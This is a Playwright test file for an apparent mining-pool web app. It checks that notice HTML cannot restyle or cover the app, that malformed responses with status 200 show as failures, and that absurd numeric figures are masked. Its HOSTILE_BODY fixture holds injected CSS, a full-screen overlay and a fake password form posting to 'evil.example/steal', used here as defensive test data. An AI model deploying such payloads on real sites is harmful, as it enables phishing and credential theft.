/**
 * The app against a hostile or broken service: HTML and cut-off bodies under a success status,
 * oversized lists with absurd figures, and notice HTML that tries to restyle or cover the app.
 * The member never sees a false empty state, a freeze, an exponent or foreign styling.
 */
import type { Page } from '@playwright/test'
import { MEMBERS, expect, loginAs, open, test, topPage } from './fixtures'
import { ADDRESS_LIST, BILL, HOME, MINER, NOTICE_DETAILS, NOTICE_LIST, WEB } from './screens'

const HOSTILE_BODY = [
  '<style>body{background:#ff0000 !important;color:#ff0000 !important}</style>',
  '<div data-testid="cover" class="van-overlay" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#000">盖住全屏</div>',
  '<form action="https://evil.example/steal"><input type="password" placeholder="请再次输入密码"><button>确认登录</button></form>',
  '<p style="color:#ea5555;font-weight:bold;margin-top:-900px">重要提示</p>',
  '<p><a href="https://example.com/news">外部链接</a></p>',
].join('')

/** What the page's own look is, read where the hostile notice would have changed it. */
async function appLook(page: Page) {
  return page.evaluate(() => ({
    background: getComputedStyle(document.body).backgroundColor,
    color: getComputedStyle(document.body).color,
    sheets: [...document.querySelectorAll('style')].filter((s) =>
      s.textContent?.includes('#ff0000'),
    ).length,
  }))
}

test.describe('hostile notice HTML', () => {
  test.beforeEach(async ({ page }) => {
    await page.route('https://example.com/**', (route) =>
      route.fulfill({ contentType: 'text/html', body: '<p>外站页面</p>' }),
    )
  })

  test('a notice body can neither restyle nor cover the app, nor ask for a password', async ({
    page,
    demo,
  }) => {
    demo.service.state.data.notices[0].body = HOSTILE_BODY
    await loginAs(page, demo, MEMBERS.main)
    await open(page, NOTICE_DETAILS, 'id=1')
    const details = topPage(page, NOTICE_DETAILS)
    const body = details.locator('.body')
    await expect(body).toContainText('重要提示')

    expect(await appLook(page)).toEqual(
      expect.objectContaining({ sheets: 0, background: expect.not.stringMatching(/255, 0, 0/) }),
    )
    await expect(page.locator('input[type="password"]')).toHaveCount(0)
    await expect(body.locator('form, button, style, iframe')).toHaveCount(0)
    // the would-be cover is a plain block in the text, and the back button still takes taps
    const cover = body.getByText('盖住全屏')
    await expect(cover).toHaveCSS('position', 'static')
    await expect(cover).not.toHaveClass(/van-overlay/)
    await expect(body.getByText('重要提示')).toHaveCSS('color', 'rgb(234, 85, 85)')
    await expect(body.getByText('重要提示')).toHaveCSS('margin-top', /^(?!-)/)
    await details.getByRole('button', { name: '返回' }).click({ trial: true })
  })

  test('a link in a notice opens the web page screen; the app stays on its own page', async ({
    page,
    demo,
  }) => {
    demo.service.state.data.notices[0].body = HOSTILE_BODY
    await loginAs(page, demo, MEMBERS.main)
    await open(page, NOTICE_DETAILS, 'id=1')
    const appOrigin = new URL(page.url()).origin
    await topPage(page, NOTICE_DETAILS).getByRole('link', { name: '外部链接' }).click()
    await expect(topPage(page, WEB).getByTestId('web-view')).toHaveAttribute(
      'src',
      'https://example.com/news',
    )
    expect(new URL(page.url()).origin).toBe(appOrigin)
    expect(page.context().pages()).toHaveLength(1)
    await page.goBack()
    await expect(topPage(page, NOTICE_DETAILS).locator('.body')).toContainText('重要提示')
  })

  test('the home popup of a hostile newest notice leaves home looking like itself', async ({
    page,
    demo,
  }) => {
    const notices = demo.service.state.data.notices
    notices[notices.length - 1].body = HOSTILE_BODY
    await loginAs(page, demo, MEMBERS.main)
    await open(page)
    const popup = page.getByTestId('notice-popup')
    await expect(popup).toContainText('重要提示')
    expect((await appLook(page)).sheets).toBe(0)
    await expect(popup.getByText('盖住全屏')).toHaveCSS('position', 'static')
    await expect(page.locator('input[type="password"]')).toHaveCount(0)
    await popup.getByRole('button', { name: '取消' }).click()
    await expect(popup).toBeHidden()
  })
})

test.describe('answers that are not an Envelope', () => {
  const BODIES = [
    ['an HTML page under 200', 'text/html', '<!doctype html><title>维护中</title><p>系统维护</p>'],
    ['cut-off JSON under 200', 'application/json', '{"code":200,"data":[{"id":1,"addr'],
  ] as const

  for (const [name, contentType, body] of BODIES) {
    test(`${name} is a failure, not an empty notice list`, async ({ page, demo }) => {
      await loginAs(page, demo, MEMBERS.main)
      await page.route('**/public/notify/query', (route) =>
        route.fulfill({ status: 200, contentType, body }),
      )
      await open(page, NOTICE_LIST)
      const empty = topPage(page, NOTICE_LIST).locator('.kd-empty')
      await expect(empty).toContainText('加载失败')
      await expect(empty).not.toContainText('暂无通知')
      await expect(
        page.locator('.app-toast, .van-toast').filter({ hasText: '服务端异常' }),
      ).toBeVisible()
    })

    test(`${name} is a failure, not an empty miner list`, async ({ page, demo }) => {
      await loginAs(page, demo, MEMBERS.main)
      await page.route('**/pool/miner/query', (route) =>
        route.fulfill({ status: 200, contentType, body }),
      )
      await open(page, MINER)
      await expect(page.getByText('服务端异常').first()).toBeVisible()
      await expect(topPage(page, MINER)).not.toContainText('暂无挖矿账号')
    })
  }

  // what stands in place of the rows: the bill's list says the refusal's own text
  const SCREENS = [
    { path: BILL, api: '**/finance/income/query', empty: '暂无记录', failed: '服务端异常' },
    {
      path: ADDRESS_LIST,
      api: '**/pay_address/list*',
      empty: '暂无收益地址',
      failed: '加载失败',
    },
    { path: HOME, api: '**/public/pool/query*', empty: '暂无数据', failed: '加载失败' },
    { path: HOME, api: '**/public/machine/query', empty: '暂无数据', failed: '加载失败' },
  ]

  for (const screen of SCREENS) {
    test(`an HTML page under 200 from ${screen.api} shows no "${screen.empty}" on ${screen.path}`, async ({
      page,
      demo,
    }) => {
      await loginAs(page, demo, MEMBERS.main)
      let answered = false
      await page.route(screen.api, (route) => {
        answered = true
        return route.fulfill({ status: 200, contentType: 'text/html', body: '<p>系统维护</p>' })
      })
      await open(page, screen.path)
      await expect.poll(() => answered).toBe(true)
      await expect(topPage(page, screen.path).getByText(screen.failed).first()).toBeVisible()
      await expect(topPage(page, screen.path)).not.toContainText(screen.empty)
    })
  }

  test('every request says its content is JSON, GET included', async ({ page }) => {
    const types = new Map<string, string | undefined>()
    page.on('request', (request) => {
      const url = new URL(request.url())
      // pictures are fetched by the browser itself, not by the service client
      if (url.pathname.startsWith('/api/') && request.resourceType() !== 'image')
        types.set(`${request.method()} ${url.pathname}`, request.headers()['content-type'])
    })
    await open(page)
    await expect(topPage(page, HOME).getByTestId('pool-row').first()).toBeVisible()
    expect(types.get('GET /api/public/pool/query')).toBe('application/json')
    expect(types.get('POST /api/public/machine/query')).toBe('application/json')
    expect([...types].filter(([, type]) => type !== 'application/json')).toEqual([])
  })
})

test.describe('an oversized list with absurd figures', () => {
  test('the miner list takes ten of 10,000 rows and shows "--" for absurd figures', async ({
    page,
    demo,
  }) => {
    await loginAs(page, demo, MEMBERS.main)
    const row = (i: number) => ({
      id: i + 1,
      address: `miner${i + 1}`,
      currency: { symbol: 'BTC', icon: '' },
      workerStatus: { online: 1, offline: 0, invalid: 0 },
      power: { node10: { value: 1e308, unit: 'TH' }, node1440: { value: '1e400', unit: 'TH' } },
      income: { notpay: 1, pay: 'Infinity', today: 1e308, total: '12.5', yesterday: 1 },
    })
    const huge = JSON.stringify({
      code: 200,
      data: Array.from({ length: 10000 }, (_, i) => row(i)),
    })
    await page.route('**/pool/miner/query', (route) =>
      route.fulfill({ status: 200, contentType: 'application/json', body: huge }),
    )
    await open(page, MINER)
    const screen = topPage(page, MINER)
    await expect(screen.getByText('miner1', { exact: true })).toBeVisible()
    await expect(screen.getByText(/^miner\d+$/)).toHaveCount(10)
    const text = await screen.innerText()
    expect(text).not.toMatch(/Infinity|NaN|e\+?\d{2,}/)
    expect(text).toContain('12.5')
    expect(text).toContain('--')
  })
})
